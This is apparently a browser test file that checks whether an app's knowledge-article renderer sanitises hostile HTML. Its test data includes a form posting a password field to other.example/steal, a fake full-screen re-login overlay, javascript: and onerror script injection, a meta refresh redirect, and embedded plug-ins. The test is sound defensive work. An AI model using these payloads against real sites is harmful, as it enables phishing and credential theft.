/*
 * Puts one article, made of the hostile samples followed by an ordinary text, in front of the app
 * and checks what the knowledge page makes of it. The article comes from a replaced window.fetch,
 * which has to be installed before the reload because an init script acts on documents loaded
 * after it is registered. Opened links collect in window.opened inside the page, and requests to
 * other.example collect in an array on the test's side. The checks run from markup to layout to
 * taps, and end with the ordinary content that has to survive.
 */
import { afterAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { closeBrowser, openApp, screenshot, signInOnLoginPage } from './app'

afterAll(closeBrowser)

const ARTICLE = '[data-route="OrderPages/pages/KnowledgeDetails"]'
/**
 * An inline picture needs no request to load. It is 8 pixels wide, the number the last
 * naturalWidth check expects.
 */
const PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAgAAAAICAIAAABLbSncAAAAEklEQVR4nGP4z8CAFWEXHbQSACj/P8Fu7N9hAAAAAElFTkSuQmCC'

// Hostile samples, each with a check that it stayed inert; run in the page.
const HOSTILE: [name: string, html: string][] = [
  [
    'form',
    '<form action="https://other.example/steal" method="post"><input name="pwd" value="x"><button id="post">提交</button></form>',
  ],
  [
    'image map',
    `<img id="mapped" src="${PNG}" usemap="#m" width="300" height="60"><map name="m"><area href="https://other.example/away" shape="rect" coords="0,0,300,60"></map>`,
  ],
  [
    'fake screen',
    '<div id="fake" style="position:fixed;inset:0;z-index:99999;background-color:#fff;width:100%;height:100%">请重新登录</div>',
  ],
  ['script link', '<a id="jslink" href="javascript:window.pwned=\'link\'">点我</a>'],
  [
    'plug-ins',
    '<object data="https://other.example/x.swf"></object><embed src="https://other.example/x.swf">',
  ],
  [
    'base, meta and link',
    '<base href="https://other.example/"><meta http-equiv="refresh" content="0;url=https://other.example/meta"><link rel="stylesheet" href="https://other.example/a.css">',
  ],
  ['handlers', `<img src="https://invalid.invalid/none.png" onerror="window.pwned='onerror'">`],
  ['app classes', '<div class="van-overlay">盖住</div>'],
]
/**
 * The ids here have to disappear as well, since the test expects no [id] at all in the article.
 * That is why the link is later found by its text and the picture by its src.
 */
const ORDINARY =
  '<h3>三步开始推广</h3><p style="color:#e6393e;text-align:center">正文<strong>加粗</strong></p>' +
  `<p><img id="picture" src="${PNG}"></p><p><a id="weblink" href="https://www.example.com/guide">教程</a></p>`

/** The knowledge list of the sandbox, as a hostile server would answer it. */
async function serveArticle(page: Page, body: string) {
  // The callback is serialised and runs in the page, so it cannot close over test variables; the
  // body travels as its argument.
  await page.addInitScript((knowAddr) => {
    const article = { knowPic: '', knowTitle: '带毒的文章', createTime: '2025-05-01', knowAddr }
    const opened: string[] = []
    ;(window as unknown as { opened: string[] }).opened = opened
    // The comma expression records the address and then yields null, so no real tab opens and the
    // list can be compared exactly.
    window.open = (url?: string | URL) => (opened.push(String(url)), null)
    // Kept before the replacement: calling window.fetch from inside the stub would call the stub
    // itself, without end.
    const realFetch = window.fetch.bind(window)
    window.fetch = (input, init) => {
      // fetch takes a string, a URL or a Request; all three are reduced to one address before the
      // comparison.
      const url = typeof input === 'string' ? input : input instanceof URL ? input.href : input.url
      if (url.includes('/api/Article/Knowlist/'))
        return Promise.resolve(
          new Response(JSON.stringify({ code: 0, message: '', data: [article] }), {
            headers: { 'Content-Type': 'application/json' },
          }),
        )
      return realFetch(input, init)
    }
  }, body)
}

describe('rich-text in the browser', () => {
  it('leaves every hostile sample inert and shows an ordinary article as written', async () => {
    const { page } = await openApp()
    const elsewhere: string[] = []
    // Listening starts before the reload, so requests made while the article renders are caught
    // too.
    page.on('request', (request) => {
      if (request.url().includes('other.example')) elsewhere.push(request.url())
    })
    await serveArticle(page, HOSTILE.map(([, html]) => html).join('') + ORDINARY)
    await page.reload()
    await signInOnLoginPage(page)
    await page.evaluate(() => window.orvaneSandbox!.navigateTo('/OrderPages/pages/knowledgeBase'))
    await page.locator('[data-route="OrderPages/pages/knowledgeBase"] .knowledge-base__row').first().tap()
    const body = page.locator(`${ARTICLE} .rich-text`)
    // The h3 occurs only in the ordinary part, at the end of the body. Without this wait the zero
    // counts below would also pass on an empty container.
    await body.locator('h3').waitFor()

    expect(await body.locator('form, input, button, select, textarea').count()).toBe(0)
    // The locators look at descendants, so the container's own rich-text class does not count
    // here.
    expect(await body.locator('map, area, object, embed, base, meta, link, [class], [id]').count()).toBe(0)
    expect(await body.locator('img[usemap]').count()).toBe(0)
    expect(await body.innerHTML()).not.toMatch(/onerror|javascript:|position|z-index/i)
    // the fake screen is an ordinary line of the article
    const fake = body.getByText('请重新登录')
    // With its fixed position and full height kept, the sample would cover the screen; static and
    // under 100 pixels tall means it flows like a paragraph.
    expect(await fake.evaluate((el) => getComputedStyle(el).position)).toBe('static')
    expect(await fake.evaluate((el) => el.getBoundingClientRect().height)).toBeLessThan(100)

    // taps: the script link does nothing, the web link opens outside the app
    await body.getByText('点我').tap()
    await body.getByText('教程').tap()
    // once the second tap has opened its link, the first has had its turn
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { opened: string[] }).opened))
      .toEqual(['https://www.example.com/guide'])
    // Both the script link and the onerror handler would write to this one variable, so undefined
    // covers the two samples.
    expect(await page.evaluate(() => (window as unknown as { pwned?: string }).pwned)).toBeUndefined()
    expect(new URL(page.url()).hostname).not.toBe('other.example')
    expect(await page.locator(ARTICLE).isVisible()).toBe(true)
    expect(elsewhere).toEqual([])

    // the ordinary article
    expect(await body.locator('strong').innerText()).toBe('加粗')
    // The colour is #e6393e in the source, and the browser reports it in decimal: e6 is 230, 39 is
    // 57, 3e is 62.
    expect(
      await body
        .locator('p')
        .first()
        .evaluate((p) => getComputedStyle(p).color),
    ).toBe('rgb(230, 57, 62)')
    // naturalWidth is the size of the decoded picture, not its layout width, so the width="300" of
    // the image map sample cannot affect it.
    expect(
      await body
        .locator('img[src^="data:image/png"]')
        .first()
        .evaluate((img: HTMLImageElement) => img.naturalWidth),
    ).toBe(8)
    await screenshot(page, 'rich-text-hostile')
  })
})
